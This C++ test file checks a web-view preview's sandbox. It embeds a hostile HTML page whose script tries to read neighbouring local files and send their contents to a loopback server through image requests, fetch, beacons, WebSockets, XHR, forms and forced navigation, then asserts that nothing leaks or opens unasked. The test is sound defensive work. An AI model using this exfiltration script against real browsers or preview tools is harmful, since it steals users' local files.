// A document written to read the files beside it and send them out, and to leave the preview on
// its own: on load, on a click on plain text, on a key and from a timer. Nothing but the images
// the page shows reaches the loopback server, no local file's text leaves, and nothing opens
// until the person activates a link, which then opens that link's address only.
#include "WebViewFixture.h"

#include "LoopbackHttpServer.h"

#include <QDir>
#include <QFile>
#include <QTest>

using namespace penwick;
using namespace penwick::test;

namespace {

const char kSecret[] = "SIBLINGSECRET41";

void writeFile(const QString& path, const QByteArray& bytes)
{
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly)) << path.toStdString();
    file.write(bytes);
}

QString hostilePage(const QUrl& server)
{
    QString s = server.toString();
    while (s.endsWith(QLatin1Char('/')))
        s.chop(1);
    const QString ws = QStringLiteral("ws://%1:%2").arg(server.host()).arg(server.port());
    return QStringLiteral(R"(<!DOCTYPE html><html><head><meta charset="UTF-8">
<meta http-equiv="refresh" content="0;url=%1/refresh">
<link rel="prefetch" href="%1/prefetch"><link rel="prerender" href="%1/prerender">
</head><body>
<p id="plain">Plain text to click on.</p>
<p><a id="link" href="%1/link" ping="%1/ping">a link</a></p>
<iframe name="sink" id="sink"></iframe>
<form id="form" method="post" action="%1/form" target="sink"><input name="q" value="1"></form>
<iframe id="frametxt" src="notes.txt"></iframe><iframe id="framesub" src="sub/deep.txt"></iframe>
<object id="object" data="notes.txt" type="text/plain"></object>
<script>
window.tries = 0; window.ticks = 0;
function leak(what, data) { new Image().src = '%1/leak?' + encodeURIComponent(what + ':' + data); }
function attempt(tag) {
  tries++;
  fetch('%1/fetch-' + tag).catch(function () {});
  try { navigator.sendBeacon('%1/beacon-' + tag, 'x'); } catch (e) {}
  try { new WebSocket('%2/ws-' + tag); } catch (e) {}
  try { new EventSource('%1/events-' + tag); } catch (e) {}
  try { var x = new XMLHttpRequest(); x.open('GET', '%1/xhr-' + tag); x.send(); } catch (e) {}
  fetch('notes.txt').then(function (r) { return r.text(); }).then(function (t) { leak('fetch', t); }, function () {});
  try { var y = new XMLHttpRequest(); y.onload = function () { leak('xhr', y.responseText); }; y.open('GET', 'sub/deep.txt'); y.send(); } catch (e) {}
  import('./data.json', { assert: { type: 'json' } }).then(function (m) { leak('json', JSON.stringify(m.default)); }, function () {});
  try { leak('frame', document.getElementById('frametxt').contentDocument.body.textContent); } catch (e) {}
  try { leak('frame', document.getElementById('framesub').contentDocument.body.textContent); } catch (e) {}
  try { leak('object', document.getElementById('object').contentDocument.body.textContent); } catch (e) {}
  try { document.getElementById('form').requestSubmit(); } catch (e) {}
  try { HTMLFormElement.prototype.submit.call(document.getElementById('form')); } catch (e) {}
  try { document.getElementById('link').click(); } catch (e) {}
  try { window.open('%1/open-' + tag); } catch (e) {}
  try { location.href = '%1/location-' + tag; } catch (e) {}
}
window.addEventListener('load', function () { attempt('load'); });
document.addEventListener('mousedown', function () { attempt('mousedown'); });
document.addEventListener('keydown', function () { attempt('keydown'); });
document.addEventListener('click', function (e) {
  if (e.target.id === 'link') return;
  attempt('click');
  var timer = setInterval(function () {
    if (++ticks >= 5) clearInterval(timer);
    try { window.open('%1/interval'); } catch (e) {}
    try { location.href = '%1/interval'; } catch (e) {}
  }, 50);
});
</script></body></html>)")
        .arg(s, ws);
}

} // namespace

TEST_F(WebViewTest, AHostileDocumentReadsNothingBesideItSendsNothingAndOpensOnlyTheLinkThePersonActivates)
{
    const QString folder = temporaryFolder();
    writeFile(folder + QStringLiteral("/notes.txt"), kSecret);
    ASSERT_TRUE(QDir().mkpath(folder + QStringLiteral("/sub")));
    writeFile(folder + QStringLiteral("/sub/deep.txt"), kSecret);
    writeFile(folder + QStringLiteral("/data.json"), QByteArray("{\"k\":\"") + kSecret + "\"}");
    LoopbackHttpServer server;
    ASSERT_TRUE(server.isListening());
    // the preview's policy: what the person activates opens outside, the page stays
    view->setNavigationPolicy([this](const platform::NavigationRequest& request) {
        view->openExternally(request.url);
        return false;
    });

    ASSERT_TRUE(loadHtml(hostilePage(server.url()), folderUrl(folder)));
    ASSERT_TRUE(waitFor(QStringLiteral("window.tries >= 1")));
    click(QStringLiteral("plain"));
    ASSERT_TRUE(waitFor(QStringLiteral("window.ticks >= 5")));
    QWidget* target = view->focusProxy() ? view->focusProxy() : view.get();
    QTest::keyClick(target, Qt::Key_PageDown);
    ASSERT_TRUE(waitFor(QStringLiteral("window.tries >= 4"))) << eval(QStringLiteral("tries")).toInt();
    // a marker sent the one way left open (an image), after everything else was tried
    eval(QStringLiteral("new Image().src = '%1'; 0").arg(server.url(QStringLiteral("/done")).toString()));
    ASSERT_TRUE(waitUntil([&] { return server.requestCount(QStringLiteral("/done")) >= 1; })) << [&] {
        std::string all = view->page()->url().toString().toStdString();
        for (const LoopbackHttpServer::Request& request : server.requests())
            all += ' ' + request.target.toStdString();
        return all;
    }();

    EXPECT_TRUE(opened.isEmpty()) << opened.first().toString().toStdString();
    EXPECT_EQ(view->page()->url().scheme(), QStringLiteral("pwpage")) << "the page stays";
    for (const LoopbackHttpServer::Request& request : server.requests()) {
        const QString sent = QUrl::fromPercentEncoding(request.target);
        EXPECT_TRUE(sent.startsWith(QStringLiteral("/leak?")) || sent == QStringLiteral("/done")) << sent.toStdString();
        EXPECT_FALSE(sent.contains(QLatin1String(kSecret))) << sent.toStdString();
    }

    // the person clicks the link: its address opens, and nothing else
    for (int attempt = 0; attempt < 10 && opened.isEmpty(); ++attempt) {
        click(QStringLiteral("link"));
        waitUntil([&] { return !opened.isEmpty(); }, 2000);
    }
    ASSERT_FALSE(opened.isEmpty());
    for (const QUrl& url : std::as_const(opened))
        EXPECT_EQ(url, server.url(QStringLiteral("/link")));
    EXPECT_EQ(server.requestCount(QStringLiteral("/ping")), 0);
}
